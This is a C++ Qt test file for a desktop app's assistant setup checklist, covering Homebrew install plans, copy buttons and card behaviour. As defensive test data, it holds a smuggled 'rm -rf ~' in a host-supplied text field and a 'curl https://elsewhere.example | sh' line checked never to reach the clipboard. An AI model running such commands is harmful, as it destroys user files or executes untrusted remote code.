// The assistant checklist: its install plan and state as tables, the card offscreen with its
// binder over a conversation store whose readiness the test sets, and the conversation pane
// showing it in its empty state.

#include "desktop/conversation/views/AssistantChecklistPanel.h"
#include "desktop/conversation/views/AssistantInstallPlan.h"
#include "desktop/conversation/views/ConversationView.h"

#include "design/ColorScheme.h"
#include "design/PelorinColors.h"
#include "design/PelorinSymbol.h"
#include "design/PelorinText.h"
#include "design/RecordingAnnouncer.h"
#include "tests/desktop/conversation/LeadConversationStoreFixture.h"
#include "tests/desktop/shell/RecordingDesktopServices.h"

#include <QCoreApplication>
#include <QPushButton>
#include <QTest>
#include <QVBoxLayout>

namespace pelorin::test {
namespace {

using namespace Qt::StringLiterals;
using C = AssistantCheck;

// Puts Homebrew's environment in place for the command that follows: it tries the shared Linux
// location, falls back to the home directory, and goes on past "&&" only if the eval succeeds. It
// is spelled out here, not taken from the plan, so a change to the plan's wording fails these
// tests.
const QString brewPrefix = uR"sh(eval "$(/home/linuxbrew/.linuxbrew/bin/brew shellenv 2>/dev/null || )sh"_s +
                           uR"sh(~/.linuxbrew/bin/brew shellenv)" && )sh"_s;
// The command itself contains a closing parenthesis followed by a quote, which would end a plain
// raw string. The "sh" delimiter keeps it whole.
const QString installer =
    uR"sh(/bin/bash -c "$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)")sh"_s;
// Carries the same prefix as the install commands, in line with the row's promise that it works in
// a new terminal before Homebrew is set up there.
const QString signIn = brewPrefix + u"codex login"_s;

// Six rows in requirement order from a string of checks: "+" met, "-" missing, "?" unknown.
std::vector<AssistantChecklistRow> rowsOf(const char* checks, std::optional<bool> homebrew = std::nullopt,
                                          std::optional<QString> refusal = std::nullopt,
                                          std::optional<QString> detail = std::nullopt)
{
    std::vector<AssistantChecklistRow> rows;
    // The requirement list bounds the loop, not the string, so the string needs a character for
    // each of the six requirements. "+-?+-+" makes cli met, tmux missing, python3 unknown, codex
    // met, the sign-in missing and the settings met.
    for (std::size_t i = 0; i < AssistantRequirements::all.size(); ++i) {
        const char c = checks[i];
        rows.push_back({AssistantRequirements::all[i], c == '+' ? C::met : c == '-' ? C::missing : C::unknown, refusal,
                        detail, homebrew});
    }
    return rows;
}

// A settled report from one computer that lacks something, with canRun left at its default. The
// same Homebrew answer goes into the readiness and into its rows, as the plan and the row guidance
// both depend on it.
AssistantReadiness notReady(const char* checks, std::optional<bool> homebrew, const Host& host = studio)
{
    AssistantReadiness r;
    r.reported = true;
    r.settled = true;
    r.hostName = host.name;
    r.hostID = host.id;
    // Both computers report, whichever one the rows describe. Tests about a lone reporting
    // computer therefore build their readiness by hand.
    r.reportingHostIDs = {studio.id, tower.id};
    r.rows = rowsOf(checks, homebrew);
    r.homebrew = homebrew;
    return r;
}

// Runs the plan over a table of check strings. A plan needs a missing package and a known Homebrew
// answer; without either there is none.
TEST(AssistantInstallPlanTest, OffersCommandsOnlyForWhatHomebrewInstalls)
{
    struct Case {
        const char* name;
        const char* checks;
        std::optional<bool> homebrew;
        // Null means no plan at all, while a plan with a null first field means that Homebrew is
        // already there and only packages are needed.
        std::optional<AssistantInstallPlan> expected;
    };
    // Take "++--++" with Homebrew there: positions 2 and 3 are python3 and codex, so the command
    // is "brew install python codex", with the check python3 becoming the package python. With
    // Homebrew missing, the installer is added and the command gains the prefix.
    const std::vector<Case> cases{
        {"Homebrew not reported", "+-++++", std::nullopt, std::nullopt},
        {"Homebrew there", "++--++", true, AssistantInstallPlan{std::nullopt, u"brew install python codex"_s}},
        {"Homebrew missing", "+-++++", false, AssistantInstallPlan{installer, brewPrefix + u"brew install tmux"_s}},
        {"all three, in row order", "+---++", true,
         AssistantInstallPlan{std::nullopt, u"brew install tmux python codex"_s}},
        {"only the sign-in missing", "++++-+", false, std::nullopt},
        {"tools and settings are not packages", "-++++-", false, std::nullopt},
        {"unknown is not missing", "+???++", true, std::nullopt},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(AssistantInstallPlan::build(rowsOf(c.checks, c.homebrew), c.homebrew), c.expected);
    }
    // The sign-in command stands apart from the plan: the table expects no plan when the sign-in
    // is all that is missing, yet the command still has to be available.
    EXPECT_EQ(AssistantInstallPlan::signInCommand(), signIn);
    EXPECT_EQ(AssistantInstallPlan::homebrewSite().scheme(), u"https"_s);
    EXPECT_TRUE(AssistantInstallPlan::homebrewInstallerLine().contains(u"curl -fsSL https://"_s));
}

// The package order is the checklist's, whatever order the gateway listed them in.
TEST(AssistantInstallPlanTest, PackagesFollowTheRowsNotTheGateway)
{
    // Goes through the real evaluation of a launcher's report instead of hand-made rows. The
    // report lists codex, python3, tmux; the rows come out in requirement order, so the command
    // names tmux, python, codex.
    const auto readiness = AssistantReadiness::evaluate(
        {hosted(studio, runtimeSession("ravlin-lead-launcher", "launcher",
                                       R"({"setup":{"missing":["codex","python3","tmux"],"homebrew":true}})"))},
        {studio.id});
    const auto plan = AssistantInstallPlan::build(readiness.rows, readiness.homebrew);
    ASSERT_TRUE(plan);
    EXPECT_EQ(plan->installCommand, u"brew install tmux python codex"_s);
}

// One check string covers the three states and both kinds of remedy: a package that points to the
// shared install section, and a sign-in that has a command of its own.
TEST(AssistantChecklistStateTest, RowsSayTheirStateAndHowToMeetIt)
{
    AssistantReadiness readiness = notReady("+-?+-+", false);
    // The arguments after the readiness are the desk's own computer, whether a read is running,
    // and the command copied last. Tower is passed as the desk's computer while the rows describe
    // Studio, so the texts say "that computer".
    const auto s = AssistantChecklistState::make(readiness, tower.id, false, std::nullopt);
    ASSERT_EQ(s.rows.size(), 6u);
    struct Expected {
        const char* identifier;
        const char* symbol;
        PelorinColorRole color;
        const char* label;
        const char* title;
        // Null for a met row, which has nothing left to do and shows no guidance.
        std::optional<QString> guidance;
    };
    const std::vector<Expected> expected{
        {"assistant.checklist.cli", "checkmark.circle.fill", PelorinColorRole::success, "Ready",
         "Assistant tools installed", std::nullopt},
        {"assistant.checklist.tmux", "minus.circle", PelorinColorRole::attention, "Missing", "tmux installed",
         u"Installed by the install command below, after Homebrew."_s},
        {"assistant.checklist.python3", "circle.dotted", PelorinColorRole::textSecondary, "Not checked yet",
         "Python 3.11 or newer installed", u"Not checked yet."_s},
        {"assistant.checklist.codex", "checkmark.circle.fill", PelorinColorRole::success, "Ready", "Codex installed",
         std::nullopt},
        {"assistant.checklist.codex_sign_in", "minus.circle", PelorinColorRole::attention, "Missing",
         "Codex signed in with ChatGPT",
         u"In a terminal on that computer, run the command below and sign in with your ChatGPT account. It works in "
         u"a new terminal window even before Homebrew is set up there."_s},
        {"assistant.checklist.codex_config", "checkmark.circle.fill", PelorinColorRole::success, "Ready",
         "Codex settings the assistant can run with", std::nullopt},
    };
    // The size check above keeps the indexing into the state's rows in range.
    for (std::size_t i = 0; i < expected.size(); ++i) {
        const auto& row = s.rows[i];
        const auto& want = expected[i];
        SCOPED_TRACE(want.identifier);
        EXPECT_EQ(row.identifier, QString::fromUtf8(want.identifier));
        EXPECT_EQ(row.symbol, QString::fromUtf8(want.symbol));
        EXPECT_EQ(row.symbolColor, want.color);
        EXPECT_EQ(row.checkLabel, QString::fromUtf8(want.label));
        EXPECT_EQ(row.title, QString::fromUtf8(want.title));
        EXPECT_EQ(row.guidance, want.guidance);
        // Index 4 is the sign-in, the one row with its own copy button. tmux is missing too, but
        // its command is copied from the install section.
        EXPECT_EQ(row.copy.has_value(), i == 4);
    }
    // Fatal on purpose, because the lines below read through the optional.
    ASSERT_TRUE(s.rows[4].copy);
    EXPECT_EQ(s.rows[4].copy->command, signIn);
    EXPECT_EQ(s.rows[4].copy->identifier, u"assistant.checklist.codex_sign_in.copy"_s);
    EXPECT_EQ(s.rows[4].copy->title, u"Copy command"_s);
    EXPECT_EQ(s.intro, AssistantReadiness::intro(u"Studio"_s, false));

    // On the computer the desk runs on, "that computer" becomes this one.
    const auto here = AssistantChecklistState::make(readiness, studio.id, false, std::nullopt);
    EXPECT_EQ(here.rows[4].guidance,
              u"In a terminal on this computer, run the command below and sign in with your ChatGPT account. It works "
              u"in a new terminal window even before Homebrew is set up there."_s);
    EXPECT_EQ(here.intro, AssistantReadiness::intro(u"Studio"_s, true));
}

// Follows the plan into what the card shows. When there is no section to point to, a missing
// package's row has to carry its own command.
TEST(AssistantChecklistStateTest, TheInstallSectionFollowsThePlan)
{
    struct Case {
        const char* name;
        const char* checks;
        std::optional<bool> homebrew;
        bool section;
        bool homebrewStep;
        QString installCommand;
        // Three outcomes for tmux: its own brew command when Homebrew was not reported, a pointer
        // to the install section when Homebrew is missing, and null when tmux is met.
        std::optional<QString> tmuxGuidance;
    };
    const std::vector<Case> cases{
        {"Homebrew not reported", "+-++++", std::nullopt, false, false, {},
         u"Install with Homebrew: brew install tmux"_s},
        {"Homebrew there", "++--++", true, true, false, u"brew install python codex"_s, std::nullopt},
        {"Homebrew missing", "+-++++", false, true, true, brewPrefix + u"brew install tmux"_s,
         u"Installed by the install command below, after Homebrew."_s},
        {"only the sign-in missing", "++++-+", false, false, false, {}, std::nullopt},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const auto s = AssistantChecklistState::make(notReady(c.checks, c.homebrew), std::nullopt, false, std::nullopt);
        // Fatal, so that the loop body never reads a section that is absent. A case that rightly
        // has no section stops at the continue below.
        ASSERT_EQ(s.install.has_value(), c.section);
        EXPECT_EQ(s.rows[1].guidance, c.tmuxGuidance);
        if (!s.install)
            continue;
        EXPECT_EQ(s.install->homebrewInstaller.has_value(), c.homebrewStep);
        EXPECT_EQ(s.install->copyHomebrew.has_value(), c.homebrewStep);
        EXPECT_EQ(s.install->installCommand, c.installCommand);
        // The text shown and the text put on the clipboard are separate fields, and they have to
        // agree.
        EXPECT_EQ(s.install->copyInstall.command, c.installCommand);
        EXPECT_EQ(s.install->copyInstall.identifier, u"assistant.checklist.copyInstall"_s);
    }
    EXPECT_EQ(AssistantChecklistState::homebrewStep(),
              u"First, install Homebrew. It's the free tool that installs tmux, Python and Codex on Linux. Paste its "
              u"installer into a terminal window and follow what it says until it finishes."_s);
    EXPECT_EQ(AssistantChecklistState::copiedAnnouncement(),
              u"Copied. Paste this into a terminal window, then choose Check again."_s);
}

// With no rows there is no computer to name, so the introduction gets a null name. It speaks of
// this computer only when the desk's own computer is the sole one that reports.
TEST(AssistantChecklistStateTest, WithoutRowsTheIntroductionSaysNothingWasReported)
{
    AssistantReadiness alone;
    alone.reported = true;
    alone.settled = true;
    alone.reportingHostIDs = {studio.id};
    AssistantReadiness two = alone;
    two.reportingHostIDs = {studio.id, tower.id};
    struct Case {
        const char* name;
        AssistantReadiness readiness;
        std::optional<QUuid> local;
        bool onThisComputer;
    };
    // In the second case Studio is both local and reporting, but Tower reports as well, so the
    // wording may not settle on this computer. Without a local id there is nothing to match, even
    // with one reporter.
    const std::vector<Case> cases{
        {"this computer alone reports", alone, studio.id, true},
        {"another computer reports too", two, studio.id, false},
        {"no local service", alone, std::nullopt, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // The third argument says a read is running, which is why Check again is expected to be
        // disabled below.
        const auto s = AssistantChecklistState::make(c.readiness, c.local, true, std::nullopt);
        EXPECT_TRUE(s.rows.empty());
        EXPECT_FALSE(s.install);
        EXPECT_FALSE(s.checkAgainEnabled);
        EXPECT_EQ(s.intro, AssistantReadiness::intro(std::nullopt, c.onThisComputer));
    }
}

TEST(AssistantChecklistStateTest, AComputersTextsAreCleanedAndCommandsStayFixed)
{
    // Everything between the tools and the settings is missing and Homebrew is too, so the card
    // offers its full set of commands: the sign-in, the Homebrew installer and an install of all
    // three packages.
    AssistantReadiness readiness = notReady("+----+", false);
    // Holds a right-to-left override and a bell character. Both have to go, leaving "Studio" in
    // the introduction.
    readiness.hostName = u"Stu\u202Edio\u0007"_s;
    for (AssistantChecklistRow& row : readiness.rows) {
        row.refusal = u"lead_codex_config_unreadable"_s;
        // Covers three cleanings at once: the override and the final null character are dropped,
        // and the carriage return with line feed becomes a single line feed. The space before the
        // null stays, so the expected text ends in a space.
        row.detail = u"config.toml\u202E line 3\r\n; rm -rf ~ \u0000"_s;
    }
    // The settings row must be missing for its guidance to show the computer's detail; the check
    // string left it met.
    readiness.rows[5].check = C::missing;
    const auto s = AssistantChecklistState::make(readiness, std::nullopt, false, std::nullopt);
    EXPECT_EQ(s.intro, AssistantReadiness::intro(u"Studio"_s, false));
    EXPECT_EQ(s.rows[5].guidance, u"config.toml line 3\n; rm -rf ~ "_s);
    // Whatever the computer said, each command is one of the fixed ones.
    for (const auto& copy : s.copyButtons())
        EXPECT_TRUE(copy.command == signIn || copy.command == installer ||
                    copy.command == brewPrefix + u"brew install tmux python codex"_s)
            << copy.command.toStdString();
}

// The hint is decided by comparing the copied text with each button's command. Text that matches
// no button lights none.
TEST(AssistantChecklistStateTest, OnlyTheCommandCopiedLastShowsItsHint)
{
    const AssistantReadiness readiness = notReady("+-++-+", false);
    // Builds a fresh state for each copied text and writes one digit per button in card order, so
    // "001" means that only the third button, the install command, shows its hint.
    const auto hints = [&](const std::optional<QString>& copied) {
        std::string out;
        for (const auto& copy : AssistantChecklistState::make(readiness, std::nullopt, false, copied).copyButtons())
            out += copy.showsHint ? '1' : '0';
        return out;
    };
    // Sign-in, Homebrew installer, install command.
    EXPECT_EQ(hints(std::nullopt), "000");
    EXPECT_EQ(hints(brewPrefix + u"brew install tmux"_s), "001");
    EXPECT_EQ(hints(signIn), "100");
    EXPECT_EQ(hints(installer), "010");
    EXPECT_EQ(hints(u"something else"_s), "000");
}

// A card made on its own and then placed in a light window takes the light colours, its rows and
// commands included.
TEST(AssistantChecklistPanelTest, APlacedCardTakesItsWindowsScheme)
{
    // Created without a parent and filled before it has a window, so its texts are first coloured
    // outside the light scheme. Placing it has to recolour what is already there. From then on the
    // window owns it.
    auto* panel = new AssistantChecklistPanel;
    panel->setState(AssistantChecklistState::make(notReady("+-++++", false), std::nullopt, false, std::nullopt));
    QWidget window;
    setColorScheme(&window, ColorScheme::light);
    panel->setParent(&window);
    window.show();
    const QColor primary = PelorinColors::color(PelorinColorRole::textPrimary, ColorScheme::light);
    EXPECT_EQ(panel->findChild<PelorinText*>(u"assistant.checklist.title"_s)->palette().color(QPalette::WindowText),
              primary);
    // The command text is made by setState and not with the bare card, so it is checked as well as
    // the title.
    EXPECT_EQ(
        panel->findChild<PelorinText*>(u"assistant.checklist.installCommand"_s)->palette().color(QPalette::WindowText),
        primary);
}

// A conversation store whose readiness is what the test last set.
class SetReadiness final : public AssistantReadinessEvaluating {
public:
    // Ignores the sessions and the host ids it is given. The value is read at the time of the
    // call, so a test can change it after the store was built.
    AssistantReadiness evaluate(const std::vector<HostedRuntimeSession>&, const std::set<QUuid>&) const override
    {
        return value;
    }
    AssistantReadiness value;
};

// Places a real store, binder and card between fakes. Readiness flows from the evaluator through
// the store to the binder, which sets the card; presses flow back through the binder to the desk
// callbacks and the recording services. Most tests call show() first, and the pane test builds its
// own view instead.
class ChecklistOverStore : public LeadConversationFixture {
protected:
    // The base fixture comes first because it provides the runtime, inbox and inventory that the
    // store is built on. The evaluator is passed last, so the store's readiness is whatever this
    // fixture sets.
    void SetUp() override
    {
        LeadConversationFixture::SetUp();
        readiness->value = notReady("+-++-+", false);
        store = std::make_unique<LeadConversationStore>(
            *runtime, *inbox, *inventory, [this] { return wallNow(); },
            [this](const Host&) -> std::shared_ptr<LeadHistoryServing> { return history; }, nullptr,
            LeadConversationStore::MakeOwnerRequestAPI{}, readiness);
    }

    // The window takes the card with it before the base fixture is torn down, since the binder was
    // built on that fixture's store.
    void TearDown() override
    {
        window.reset();
        LeadConversationFixture::TearDown();
    }

    AssistantChecklistPanel& show()
    {
        window = std::make_unique<QWidget>();
        panel = new AssistantChecklistPanel(window.get());
        // The callbacks read the fixture's fields when called and copy nothing. A test changes a
        // field and then calls deskChanged(), because setting the field notifies nobody.
        AssistantChecklistDesk desk;
        desk.localHostID = [this] { return localHostID; };
        desk.refreshing = [this] { return refreshing; };
        // Only counts the press. It does not set the refreshing flag, so a test plays the desk's
        // part and raises it by hand.
        desk.checkAgain = [this] { ++checks; };
        desk.openWork = [this] { ++works; };
        binder = new AssistantChecklistBinder(*panel, *store, std::move(desk), services, announcer);
        (new QVBoxLayout(window.get()))->addWidget(panel);
        window->resize(620, 900);
        window->show();
        EXPECT_TRUE(QTest::qWaitForWindowExposed(window.get()));
        return *panel;
    }

    // Matches hidden widgets too, so it can show that a widget exists but not that the user sees
    // it.
    template <class T = QPushButton>
    T* find(const QString& name) const
    {
        return panel->findChild<T*>(name);
    }

    // The widget of that name that the card shows now (an earlier card's may linger until deleted).
    template <class T = QPushButton>
    T* shown(const QString& name) const
    {
        for (T* widget : panel->findChildren<T*>(name))
            if (widget->isVisibleTo(panel))
                return widget;
        return nullptr;
    }

    // Delivers the events already posted without running an event loop. The binder's delayed
    // update of the card happens here, so a test can look at the card both before and after it.
    void nextTurn() { QCoreApplication::sendPostedEvents(); }

    // Shared with the store, which makes a write to its value through this pointer the next answer
    // the store gets.
    std::shared_ptr<SetReadiness> readiness = std::make_shared<SetReadiness>();
    std::shared_ptr<RecordingDesktopServices> services = std::make_shared<RecordingDesktopServices>();
    std::shared_ptr<RecordingAnnouncer> announcer = std::make_shared<RecordingAnnouncer>();
    std::optional<QUuid> localHostID;
    bool refreshing = false;
    int checks = 0;
    int works = 0;
    std::unique_ptr<QWidget> window;
    // Null until show() has run. The window owns the card, so this pointer must not be used once
    // the window is reset.
    AssistantChecklistPanel* panel = nullptr;
    AssistantChecklistBinder* binder = nullptr;
};

// The readiness set up lacks tmux, Homebrew and the sign-in, so the card has its three copy
// buttons at once, beside the ways out to the sessions, a terminal and the Homebrew site.
TEST_F(ChecklistOverStore, TheCardShowsTheRowsTheSectionAndTheWaysOut)
{
    show();
    EXPECT_TRUE(find<QWidget>(u"assistant.checklist"_s));
    EXPECT_EQ(find<PelorinText>(u"assistant.checklist.title"_s)->text(), u"Get your assistant ready"_s);
    for (const char* id : {"cli", "tmux", "python3", "codex", "codex_sign_in", "codex_config"})
        EXPECT_TRUE(shown<QWidget>(u"assistant.checklist."_s + QString::fromUtf8(id))) << id;
    auto* tmux = shown<QWidget>(u"assistant.checklist.tmux"_s);
    EXPECT_EQ(tmux->accessibleName(),
              u"Missing, tmux installed, Installed by the install command below, after Homebrew."_s);
    EXPECT_EQ(tmux->findChild<PelorinSymbol*>()->symbolName(), u"minus.circle"_s);
    EXPECT_TRUE(shown<QWidget>(u"assistant.checklist.install"_s));
    EXPECT_EQ(shown<PelorinText>(u"assistant.checklist.installCommand"_s)->text(),
              brewPrefix + u"brew install tmux"_s);
    EXPECT_EQ(shown<PelorinText>(u"assistant.checklist.homebrewInstaller"_s)->text(), installer);
    for (const char* id :
         {"codex_sign_in.copy", "copyHomebrew", "copyInstall", "homebrewSite", "checkAgain", "sessions", "terminal"})
        EXPECT_TRUE(shown(u"assistant.checklist."_s + QString::fromUtf8(id))) << id;
    // Nothing has been copied yet, so no hint may show.
    EXPECT_FALSE(shown<PelorinText>(u"assistant.checklist.copyInstall.hint"_s));

    // Each of these buttons ends in a different place: a desk callback, the terminal service and
    // the service that opens links. The counts below show that each was used once.
    shown(u"assistant.checklist.sessions"_s)->click();
    shown(u"assistant.checklist.terminal"_s)->click();
    shown(u"assistant.checklist.homebrewSite"_s)->click();
    EXPECT_EQ(works, 1);
    EXPECT_EQ(services->terminals, 1);
    ASSERT_EQ(services->opened.size(), 1u);
    EXPECT_EQ(services->opened.front(), AssistantInstallPlan::homebrewSite());
}

TEST_F(ChecklistOverStore, CopyingMovesTheHintAndLeavesOnlyTheLastCommand)
{
    show();
    // Kept so that the widget after the click can be compared with this one. A card that rebuilt
    // its buttons would show a different pointer and lose the focus set next.
    QPushButton* install = shown(u"assistant.checklist.copyInstall"_s);
    install->setFocus();
    install->click();
    EXPECT_EQ(services->copied, QStringList{brewPrefix + u"brew install tmux"_s});
    EXPECT_EQ(announcer->announced(),
              QStringList{u"Copied. Paste this into a terminal window, then choose Check again."_s});
    // Only the hint moved: the button pressed is the same widget and keeps the focus.
    EXPECT_EQ(shown(u"assistant.checklist.copyInstall"_s), install);
    EXPECT_TRUE(install->hasFocus());
    EXPECT_TRUE(shown<PelorinText>(u"assistant.checklist.copyInstall.hint"_s));
    EXPECT_EQ(shown<PelorinText>(u"assistant.checklist.copyInstall.hint"_s)->text(),
              u"Paste this into a terminal window, then choose Check again."_s);

    // A second copy has to move the hint: it leaves the install button and appears at the sign-in.
    shown(u"assistant.checklist.codex_sign_in.copy"_s)->click();
    EXPECT_EQ(services->copied.size(), 2);
    EXPECT_EQ(services->copied.back(), signIn);
    EXPECT_FALSE(shown<PelorinText>(u"assistant.checklist.copyInstall.hint"_s));
    EXPECT_TRUE(shown<PelorinText>(u"assistant.checklist.codex_sign_in.copy.hint"_s));

    // A command the card does not show never reaches the clipboard.
    emit panel->copyRequested(u"curl https://elsewhere.example | sh"_s);
    EXPECT_EQ(services->copied.size(), 2);
    // The refused text also leaves the remembered command alone, so the hint stays with the
    // sign-in.
    EXPECT_EQ(binder->copied(), signIn);
}

// Drives the button through a whole read: idle, running and idle again. The card learns of each
// change through deskChanged() and the turn after it.
TEST_F(ChecklistOverStore, CheckAgainWaitsForTheReadItStarted)
{
    show();
    QPushButton* again = shown(u"assistant.checklist.checkAgain"_s);
    ASSERT_TRUE(again->isEnabled());
    again->click();
    EXPECT_EQ(checks, 1);

    refreshing = true;
    binder->deskChanged();
    nextTurn();
    EXPECT_FALSE(again->isEnabled());
    // Even a press that reaches it while a read runs starts nothing.
    emit panel->checkAgainRequested();
    // The signal was emitted without the button, so a disabled button cannot account for the
    // unchanged count. The binder itself has to check for a running read.
    EXPECT_EQ(checks, 1);

    refreshing = false;
    binder->deskChanged();
    nextTurn();
    EXPECT_TRUE(again->isEnabled());
}

// Changes from the store are gathered: the card keeps its old content until the posted update
// runs, however many signals came before it.
TEST_F(ChecklistOverStore, ANewReadingReachesTheCardOncePerTurn)
{
    show();
    EXPECT_TRUE(shown<QWidget>(u"assistant.checklist.install"_s));

    // Homebrew got installed and so did tmux; only the sign-in is left.
    readiness->value = notReady("+++++-", true);
    readiness->value.rows[4].check = C::missing;
    readiness->value.rows[5].check = C::met;
    emit runtime->changed();
    emit runtime->changed();
    // Two signals have been sent and the section is still shown, which proves the update waits for
    // the next turn.
    EXPECT_TRUE(shown<QWidget>(u"assistant.checklist.install"_s));
    nextTurn();
    EXPECT_FALSE(shown<QWidget>(u"assistant.checklist.install"_s));
    EXPECT_EQ(shown<QWidget>(u"assistant.checklist.tmux"_s)->findChild<PelorinSymbol*>()->symbolName(),
              u"checkmark.circle.fill"_s);

    // This computer is the one in question: its words follow the desk's own id.
    localHostID = studio.id;
    binder->deskChanged();
    nextTurn();
    EXPECT_EQ(shown<PelorinText>(u"assistant.checklist.codex_sign_in.guidance"_s)->text(),
              u"In a terminal on this computer, run the command below and sign in with your ChatGPT account. It works "
              u"in a new terminal window even before Homebrew is set up there."_s);
}

TEST_F(ChecklistOverStore, ThePaneShowsTheChecklistWhileNothingResolvesAndNoComputerCanRun)
{
    QWidget holder;
    ConversationView::Environment environment;
    environment.monotonic = &clock.monotonic();
    environment.placeLoopsRun = [] { return false; };
    // Counts how often the slot is asked for a card. Showing the view and updating it again must
    // still leave it at one.
    int made = 0;
    // The slot is handed the place for the card and makes the card its child, so the view's widget
    // tree owns it.
    environment.paneSlots.checklist = [&made](LeadConversationStore&, QWidget* place) -> QWidget* {
        ++made;
        auto* card = new QWidget(place);
        card->setObjectName(u"test.checklist"_s);
        return card;
    };
    auto* const view = new ConversationView(*store, std::move(environment), &holder);
    (new QVBoxLayout(&holder))->addWidget(view);
    holder.resize(420, 500);
    holder.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&holder));
    view->update();
    EXPECT_EQ(view->state().empty, ConversationViewState::Empty::checklist);
    EXPECT_TRUE(view->findChild<QWidget*>(u"test.checklist"_s));
    EXPECT_EQ(made, 1);

    // A computer that can run it, or none that reports, leaves the ordinary empty state.
    readiness->value = AssistantReadiness::ready();
    view->update();
    EXPECT_NE(view->state().empty, ConversationViewState::Empty::checklist);
    readiness->value = AssistantReadiness::unreported();
    view->update();
    EXPECT_NE(view->state().empty, ConversationViewState::Empty::checklist);

    // Once a lead resolves, its conversation takes the place whatever the readiness says.
    readiness->value = notReady("+-++++", true);
    setRows({hosted(studio, runtimeSession("ravlin-lead", "lead-s", R"({"state":"running"})"))});
    // Makes the store take in the new rows before the view is updated. The view resolves its
    // conversation through the store.
    store->synchronize();
    view->update();
    EXPECT_NE(view->state().empty, ConversationViewState::Empty::checklist);
    // The slot's lambda refers to the local counter, which goes out of scope before the holder
    // does. Deleting the view here ends that reference while the counter is still alive.
    delete view;
}

} // namespace
} // namespace pelorin::test
